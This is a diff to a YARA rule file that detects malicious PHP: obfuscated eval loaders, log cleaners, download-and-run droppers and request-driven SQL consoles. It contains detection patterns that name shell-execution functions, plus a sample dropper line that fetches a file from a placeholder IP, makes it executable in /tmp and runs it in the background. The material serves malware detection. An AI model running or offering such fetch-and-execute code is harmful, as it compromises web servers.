@@ -160,7 +160,7 @@ private rule php_allowlisted_callback
         $accept = /\bin_array\s{0,3}\(\s{0,3}\$[^,;()]{1,60},\s{0,3}(array\s{0,3}\([^()]{1,200}\)|\[[^\[\]]{1,200}\]|\$\w{1,30})\s{0,3}(,\s{0,3}true\s{0,3})?\)\s{0,3}\)\s{0,3}[{:\r\n]/
         // taken from the script's own table by a request key, checked to be there first:
         // isset($handlers[$_GET['a']]) ? $handlers[$_GET['a']] : .. / $map[$_GET['a']] ?? null
-        $table = /isset\s{0,3}\([^;?]{0,80}\$\w{1,30}\s{0,3}\[\s{0,3}(\$_GET|\$_POST|\$_REQUEST)\s{0,3}\[[^\]\r\n]{1,30}\]\s{0,3}\]\s{0,3}\)\s{0,3}\?\s{0,3}\$\w{1,30}\s{0,3}\[|\$\w{1,30}\s{0,3}\[\s{0,3}(\$_GET|\$_POST|\$_REQUEST)\s{0,3}\[[^\]\r\n]{1,30}\]\s{0,3}\]\s{0,3}\?\?/
+        $table = /\[\s{0,3}(\$_GET|\$_POST|\$_REQUEST)\s{0,3}\[[^\]\r\n]{1,30}\]\s{0,3}\]\s{0,3}(\?\?|\)\s{0,3}\?\s{0,3}\$\w{1,30}\s{0,3}\[)/
         $named = /'system'|"system"|'exec'|"exec"|'shell_exec'|"shell_exec"|'passthru'|"passthru"|'popen'|"popen"|'proc_open'|"proc_open"|'pcntl_exec'|"pcntl_exec"|'assert'|"assert"|'create_function'|"create_function"|'call_user_func'|"call_user_func"|'call_user_func_array'|"call_user_func_array"/
     condition:
         ($reject or $accept or $table) and not $named
@@ -380,14 +380,19 @@ rule php_decode_chain_eval : php encoder
         // a long packed literal decoded into a variable ...
         $declit = /\$\w{1,30}\s{0,3}=\s{0,3}@?(base64_decode|gzinflate|gzuncompress|str_rot13|hex2bin|convert_uudecode)\s{0,3}\(\s{0,3}["'][A-Za-z0-9+\/=]{40}/
         // ... made a function body ...
-        $cfvar = /\bcreate_function\s{0,3}\(\s{0,3}(''|"")\s{0,3},\s{0,3}\$\w{1,30}\s{0,3}\)/
-        // ... or xor-ed byte by byte with a key and run
-        $xorloop = /\.=\s{0,3}\$\w{1,30}\s{0,3}(\[|\{)\s{0,3}\$\w{1,10}\s{0,3}(\]|\})\s{0,3}\^\s{0,3}\$\w{1,30}\s{0,3}(\[|\{)/
-        $evalvar = /[;{}\n]\s{0,20}@?(eval|assert)\s{0,3}\(\s{0,3}\$\w{1,30}\s{0,3}\)\s{0,3};/
+        $cfvar = /create_function\((''|"")\s{0,3},\s{0,3}\$\w{1,30}\s{0,3}\)/
+        // ... or xor-ed element by element with a key ($d[$i] ^ $k[..]) and the result evaluated
+        // (plain literals: the xor of two elements is rare in applications, the eval common)
+        $xor1 = "] ^ $"
+        $xor2 = "]^$"
+        $xor3 = "} ^ $"
+        $xor4 = "}^$"
+        $evalvar1 = "eval($"
+        $evalvar2 = "eval( $"
     condition:
         php_source and
         ($chain1 or $b64lit or $hexlit or $decvar or $tagged or $varlit or
-         (filesize < 64KB and $declit and ($cfvar or ($xorloop and $evalvar))))
+         (filesize < 64KB and $declit and ($cfvar or (1 of ($xor*)) and (1 of ($evalvar*)))))
 }
 
 rule php_key_decrypt_eval : php loader
@@ -1061,10 +1066,11 @@ rule php_log_cleaner : php cleaner
         $ra = /\$_SERVER\s{0,3}\[\s{0,3}["']REMOTE_ADDR["']/
         // a log written back with some of its lines left out (an address scrubbed from it)
         $rewrite = /\b(file_put_contents|fwrite|fputs)\s{0,3}\(\s{0,3}\$\w{1,20}\s{0,3},\s{0,3}(implode|join|str_replace|preg_replace|str_ireplace)\s{0,3}\(/
-        $drop = /\bstr(i?pos|str)\s{0,3}\(\s{0,3}\$\w{1,20}\s{0,3},\s{0,3}\$\w{1,20}\s{0,3}\)\s{0,3}===?\s{0,3}false|preg_grep\s{0,3}\([^;]{1,80}PREG_GREP_INVERT/
+        $drop1 = ") === false"
+        $drop2 = "PREG_GREP_INVERT"
     condition:
         php_source and filesize < 64KB and $del and
-        ((#sys >= 3 and $rewrite and $drop) or
+        ((#sys >= 3 and $rewrite and 1 of ($drop*)) or
          ($access and $ra and #sys >= 2) or
          (#sys >= 3 and ($wipe or $open or #del >= 3)) or ($hist and ($wipe or $sys)))
 }
@@ -1354,24 +1360,22 @@ rule php_fetch_chmod_run : php dropper
         author = "qz"
         date = "2026-12-16"
         tag = "dropper"
-        parttern = "$b = file_get_contents('http://1.2.3.4/x'); file_put_contents('/tmp/.k', $b); chmod('/tmp/.k', 0755); exec('nohup /tmp/.k &')"
+        parttern = "$b = file_get_contents('http://..'); file_put_contents('/tmp/.k', $b); chmod('/tmp/.k', 0755); exec('nohup /tmp/.k &')"
         decode = 0
     strings:
         // content fetched from a URL (the URL a literal or a variable)
         $fetch = /\b(curl_exec\s{0,3}\(|(file_get_contents|fopen|copy)\s{0,3}\(\s{0,3}(["'](https?|ftp):\/\/|\$\w{1,20}\s{0,3}[,)]))/
-        $url = /["'](https?|ftp):\/\//
         // made executable: 0755, 0777, 0700, 0775 ...
         $chmod = /\bchmod\s{0,3}\([^;]{1,80},\s{0,3}0?[0-7]?7[0-7]{2}\s{0,3}\)/
-        // where droppers put their programs, and how they leave them running
+        // where droppers put their programs, and how they leave them running (keyed on the
+        // literals, so the set pays no pattern check for every URL in a file)
         $tmp = /["']\/(tmp|var\/tmp|dev\/shm)\/[^"'\r\n]{1,60}["']/
-        $ipurl = /["'](https?|ftp):\/\/\d{1,3}\.\d{1,3}\.\d{1,3}\.\d{1,3}(:\d{2,5})?\//
         $bg = /\bnohup\s|\bsetsid\s|>\s{0,2}\/dev\/null\s{0,3}2>&1\s{0,3}&/
         $save = /\b(file_put_contents|fwrite|fputs|copy)\s{0,3}\(/
     condition:
         // a program a web page downloads and starts is a bot or miner, whatever it is named;
         // updaters and installers keep their downloads in the application's own folders
-        php_source and filesize < 32KB and $fetch and $url and $chmod and $save and php_command_call and
-        (($tmp and ($ipurl or $bg)) or ($ipurl and $bg))
+        php_source and filesize < 32KB and $fetch and $chmod and $save and php_command_call and $tmp and $bg
 }
 
 rule php_remote_dropper : php dropper
@@ -2170,14 +2174,15 @@ rule php_request_sql_console : php dbmanager
         // the whole request array kept under another name: $cfg = $_REQUEST; new PDO($cfg['dsn'], ..);
         // $pdo->query($cfg['q'])
         $alias = /\$\w{1,20}\s{0,3}=\s{0,3}&?\s{0,3}(\$_POST|\$_GET|\$_REQUEST|\$_COOKIE)\s{0,3};/
-        $aconn = /\bnew\s{1,3}(mysqli|PDO)\s{0,3}\(\s{0,3}\$\w{1,20}\s{0,3}\[\s{0,3}["']\w{1,20}["']\s{0,3}\]\s{0,3},/
+        $aconn1 = /new mysqli\(\s{0,3}\$\w{1,20}\s{0,3}\[\s{0,3}["']\w{1,20}["']\s{0,3}\]\s{0,3},/
+        $aconn2 = /new PDO\(\s{0,3}\$\w{1,20}\s{0,3}\[\s{0,3}["']\w{1,20}["']\s{0,3}\]\s{0,3},/
         $aquery = /->(query|exec|prepare|multi_query|real_query)\s{0,3}\(\s{0,3}\$\w{1,20}\s{0,3}\[\s{0,3}["']\w{1,20}["']\s{0,3}\]\s{0,3}\)/
         $q = /\b(mysql_query|mysqli_query|pg_query|mssql_query|sqlsrv_query|oci_parse|mysql_db_query|mysql_unbuffered_query)\s{0,3}\((\s{0,3}\$\w{1,20}\s{0,3},)?\s{0,3}(stripslashes\s{0,3}\(\s{0,3}|trim\s{0,3}\(\s{0,3}|urldecode\s{0,3}\(\s{0,3}|base64_decode\s{0,3}\(\s{0,3})?@?(\$_POST|\$_GET|\$_REQUEST|\$_COOKIE)\s{0,3}\[/
         $q2 = /->(query|exec|prepare|multi_query|real_query)\s{0,3}\(\s{0,3}(stripslashes\s{0,3}\(\s{0,3}|trim\s{0,3}\(\s{0,3})?@?(\$_POST|\$_GET|\$_REQUEST|\$_COOKIE)\s{0,3}\[/
     condition:
         php_source and filesize < 256KB and
         ((($conn or $obj or $interp or $dsn or $later) and ($q or $q2)) or
-         (filesize < 16KB and $alias and $aconn and $aquery))
+         (filesize < 16KB and $alias and ($aconn1 or $aconn2) and $aquery))
 }
 
 /*
